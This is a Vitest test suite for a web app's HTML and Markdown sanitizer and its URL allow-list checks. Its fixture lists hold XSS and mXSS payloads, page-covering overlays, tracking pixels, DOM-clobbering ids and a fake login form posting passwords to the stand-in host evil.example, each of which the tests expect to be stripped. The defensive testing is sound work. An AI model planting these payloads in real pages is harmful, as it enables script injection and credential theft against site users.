// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { markdownToHtml } from './markdown'
import { allowedMediaUrl, mediaOrigins, outboundLink, sanitizeHtml } from './sanitize'

/**
 * Bare origins without a trailing slash, because the checks below append one. Order matters: a
 * relative address such as '/images/b.png' is expected to resolve against the first entry.
 */
const OWN = ['https://base.lanqi.example', 'https://s1.lanqi.example']
const clean = (html: string) => sanitizeHtml(html, { mediaOrigins: OWN })

/** Parses sanitized output in a fresh document and lists anything that could run or fetch. */
function dangers(html: string): string[] {
  // A document made this way has no window, so parsing the output here runs no scripts. Parsing
  // again also shows elements that appear only when the cleaned text is read a second time.
  const doc = document.implementation.createHTMLDocument('')
  doc.body.innerHTML = html
  const found: string[] = []
  for (const el of Array.from(doc.body.querySelectorAll('*'))) {
    // HTML elements report their tag name in upper case, while SVG and MathML ones keep their own
    // case; lowering it lets one list serve all.
    const tag = el.tagName.toLowerCase()
    if (
      [
        'script',
        'style',
        'iframe',
        'object',
        'embed',
        'form',
        'input',
        'button',
        'textarea',
        'select',
        'svg',
        'math',
        'link',
        'meta',
        'base',
      ].includes(tag)
    )
      found.push(tag)
    for (const { name, value } of Array.from(el.attributes)) {
      // Matches the prefix and not a list of events, so a handler with an unfamiliar name is
      // reported too.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      // `class` and `id` neither run nor fetch anything, but a class could borrow the app's own
      // overlay styles and an id can shadow a property of the document or window.
      if (['class', 'id', 'srcset', 'ping', 'formaction', 'action', 'background'].includes(name))
        found.push(`${tag}[${name}]`)
      if (/^\s*(javascript|vbscript|data):/i.test(value)) found.push(`${tag}[${name}=${value.slice(0, 20)}]`)
      // The words match anywhere in the value, so even `text-align: left` would be reported. Keep
      // that in mind when adding a sample whose style is meant to survive.
      if (name === 'style' && /(url\(|position|expression|@import|z-index|width|height|top|left|inset)/i.test(value))
        found.push(`${tag}[style=${value}]`)
      if (['src', 'poster'].includes(name) && !OWN.some((o) => value.startsWith(o + '/')))
        found.push(`${tag}[${name}=${value}]`)
    }
  }
  return found
}

/**
 * Pairs of test name and input; the name fills `%s` in the test title. A new sample should use
 * evil.example as its outside host, since the raw text check below looks for that name.
 */
const HOSTILE_HTML: [string, string][] = [
  ['script tag', '<p>新闻</p><script>window.__pwned=1</script>'],
  ['img onerror', '<img src="x" onerror="window.__pwned=1">'],
  ['body onload', '<body onload="window.__pwned=1"><p>x</p></body>'],
  ['javascript link', '<a href="javascript:window.__pwned=1">点我</a>'],
  ['javascript link with entities', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ['data link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['svg onload', '<svg onload="window.__pwned=1"><circle r="5"/></svg>'],
  ['svg script', '<svg><script>window.__pwned=1</script></svg>'],
  ['svg image', '<svg><image href="https://evil.example/p.png"/></svg>'],
  ['svg animate href', '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>'],
  [
    'mathml mglyph mXSS',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  ],
  ['mathml href', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
  ['noscript mXSS', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['object data', '<object data="https://evil.example/x.swf"></object>'],
  ['embed', '<embed src="https://evil.example/x">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['base href', '<base href="https://evil.example/"><img src="/images/a.png">'],
  ['link prefetch', '<link rel="prefetch" href="https://evil.example/t">'],
  [
    'style element covering the page',
    '<style>body{display:none}*{background:url(https://evil.example/t)}</style><p>x</p>',
  ],
  [
    'style attribute covering the page',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假登录</div>',
  ],
  ['css url in style attribute', '<p style="background-image:url(https://evil.example/t.png)">x</p>'],
  ['app class reused as overlay', '<div class="lq-overlay lq-blocking van-overlay">x</div>'],
  [
    'fake login form',
    '<form action="https://evil.example/steal"><input name="pwd" type="password"><button>登录</button></form>',
  ],
  ['formaction button', '<button formaction="https://evil.example">x</button>'],
  ['textarea and select', '<textarea>t</textarea><select><option>1</option></select>'],
  [
    'srcset from elsewhere',
    '<img src="https://base.lanqi.example/images/a.png" srcset="https://evil.example/a.png 2x">',
  ],
  [
    'picture source srcset',
    '<picture><source srcset="https://evil.example/a.webp"><img src="https://base.lanqi.example/images/a.png"></picture>',
  ],
  ['ping on a link', '<a href="https://news.example/a" ping="https://evil.example/track">x</a>'],
  ['picture from outside', '<img src="https://evil.example/track.png">'],
  ['protocol-relative picture', '<img src="//evil.example/track.png">'],
  ['backslash picture', '<img src="\\\\evil.example\\track.png">'],
  ['user@host picture', '<img src="https://base.lanqi.example@evil.example/t.png">'],
  ['own host over http', '<img src="http://base.lanqi.example/images/a.png">'],
  ['own host name as a prefix', '<img src="https://base.lanqi.example.evil.example/a.png">'],
  ['data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
  [
    'video poster and source from outside',
    '<video poster="https://evil.example/p.png"><source src="https://evil.example/v.mp4"></video>',
  ],
  ['audio from outside', '<audio src="https://evil.example/a.mp3"></audio>'],
  [
    'track from outside',
    '<video src="https://base.lanqi.example/v.mp4"><track src="https://evil.example/t.vtt"></video>',
  ],
  ['table background', '<table background="https://evil.example/bg.png"><tr><td>x</td></tr></table>'],
  ['DOM clobbering id', '<img name="cookie" id="location" src="https://base.lanqi.example/images/a.png">'],
  ['template content', '<template><img src=x onerror=alert(1)></template>'],
  ['event handler in odd case', '<p OnMouseOver="alert(1)">x</p>'],
]

describe('sanitizer: hostile HTML', () => {
  it.each(HOSTILE_HTML)('%s leaves nothing that runs, fetches from elsewhere or covers the page', (_name, html) => {
    const out = clean(html)
    expect(dangers(out)).toEqual([])
    // Works on the raw text, so it also finds an address in an attribute that dangers() does not
    // inspect: 'evil.example/track' fails here wherever it is left.
    expect(out).not.toMatch(/evil\.example\/(?!a\b)/)
  })

  it('keeps the text around what it removes', () => {
    // Two kinds of removal: a script goes together with its content, while a form or button loses
    // only its tags and leaves its text.
    expect(clean('<p>宿舍<script>x()</script>通知</p>')).toBe('<p>宿舍通知</p>')
    expect(clean('<form><button>登录</button></form>')).toBe('登录')
  })
})

describe('sanitizer: what articles need', () => {
  it('keeps pictures, video and audio of the own servers, as absolute addresses', () => {
    expect(clean('<img src="https://base.lanqi.example/images/a.png" alt="宿舍">')).toBe(
      '<img src="https://base.lanqi.example/images/a.png" alt="宿舍">',
    )
    expect(clean('<img src="/images/b.png">')).toBe('<img src="https://base.lanqi.example/images/b.png">')
    expect(clean('<video controls src="https://s1.lanqi.example/v/1.mp4"></video>')).toContain(
      'src="https://s1.lanqi.example/v/1.mp4"',
    )
  })

  it('keeps a small set of text styles and drops the rest of a style', () => {
    // The comparison is exact, so it also fixes the output format: declarations joined by '; '
    // with none after the last.
    expect(clean('<p style="color: #d32f2f; text-align: center; position: fixed; top: 0">x</p>')).toBe(
      '<p style="color: #d32f2f; text-align: center">x</p>',
    )
    // An allowed property is not enough, its value is checked too. With no declaration left, the
    // style attribute itself disappears.
    expect(clean('<span style="color: expression(alert(1))">x</span>')).toBe('<span>x</span>')
  })

  it('marks links out so they can never replace the app window', () => {
    // `noopener` keeps the opened page from getting a handle on the app's window, and `noreferrer`
    // keeps the app's address from being sent along. The attribute order is part of the expected
    // string.
    expect(clean('<a href="https://news.example/a?x=1">原文</a>')).toBe(
      '<a href="https://news.example/a?x=1" rel="noopener noreferrer" target="_blank">原文</a>',
    )
    expect(clean('<a href="tel:4000000000">热线</a>')).toContain('href="tel:4000000000"')
  })

  it('shows no media at all when no own server is known', () => {
    // The whole img element goes, not just its `src`, so no broken picture is left in the article.
    expect(sanitizeHtml('<p>x</p><img src="https://base.lanqi.example/a.png">', { mediaOrigins: [] })).toBe('<p>x</p>')
  })

  // A value that is not a string is not converted: 42 gives '' and not '42'.
  it.each([null, undefined, 42, ''])('answers empty text for %j', (v) => {
    expect(sanitizeHtml(v, { mediaOrigins: OWN })).toBe('')
  })
})

describe('sanitizer: hostile Markdown through marked', () => {
  it.each([
    ['raw script', '# 标题\n\n<script>window.__pwned=1</script>'],
    ['javascript link', '[点我](javascript:window.__pwned=1)'],
    ['javascript autolink-like', '<javascript:alert(1)>'],
    ['image from outside', '![x](https://evil.example/t.png)'],
    ['image onerror in raw html', 'text <img src=x onerror="window.__pwned=1">'],
    ['html block with style', '<div style="position:fixed;inset:0">盖住</div>'],
    ['reference link data uri', '[a][1]\n\n[1]: data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
  ])('%s', (_name, md) => {
    // An empty string would pass this too, and markdownToHtml returns one when parsing throws; the
    // ordinary article in the next case proves that content does come through.
    expect(dangers(clean(markdownToHtml(md)))).toEqual([])
  })

  it('renders an ordinary article with headings, lists and an own picture', () => {
    const out = clean(markdownToHtml('## 报到须知\n\n- 带好**身份证**\n\n![宿舍](/images/news-1.svg)'))
    expect(out).toContain('<h2>报到须知</h2>')
    expect(out).toContain('<strong>身份证</strong>')
    // The Markdown holds only '/images/news-1.svg'; the sanitizer's step adds the server, as
    // marked is given no base address.
    expect(out).toContain('src="https://base.lanqi.example/images/news-1.svg"')
  })
})

describe('address checks', () => {
  it.each([
    ['https://base.lanqi.example/images/a.png', 'https://base.lanqi.example/images/a.png'],
    ['/images/a.png', 'https://base.lanqi.example/images/a.png'],
    ['//evil.example/a.png', ''],
    ['\\\\evil.example/a.png', ''],
    ['https://base.lanqi.example@evil.example/a.png', ''],
    ['https://user:pw@base.lanqi.example/a.png', ''],
    ['https://base.lanqi.example:444/a.png', ''],
    ['http://base.lanqi.example/a.png', ''],
    ['javascript:alert(1)', ''],
  ])('media %s → %j', (url, want) => {
    expect(allowedMediaUrl(url, OWN)).toBe(want)
  })

  it('takes https servers, and plain http only on loopback when asked', () => {
    // Only the origin is kept, so '/base' is dropped. Entries that do not qualify, including ''
    // and null, are left out without an error, which allows for a server address that is not set
    // yet.
    expect(
      mediaOrigins(['https://a.example/base', 'http://b.example', 'http://127.0.0.1:8080/base', '', null]),
    ).toEqual(['https://a.example'])
    expect(mediaOrigins(['http://127.0.0.1:8080/base', 'http://10.0.0.1/x'], { allowLoopback: true })).toEqual([
      'http://127.0.0.1:8080',
    ])
  })

  // Links, unlike media, may go to any https host, so no origin list is passed.
  // '/pages/login/login' is refused because it has no scheme, which keeps an article from linking
  // to the app's own screens.
  it.each([
    ['https://news.example/a', 'https://news.example/a'],
    ['mailto:x@y.example', 'mailto:x@y.example'],
    ['javascript:alert(1)', ''],
    ['data:text/html,x', ''],
    ['/pages/login/login', ''],
    ['https://a@evil.example', ''],
  ])('outbound link %s → %j', (url, want) => {
    expect(outboundLink(url)).toBe(want)
  })
})
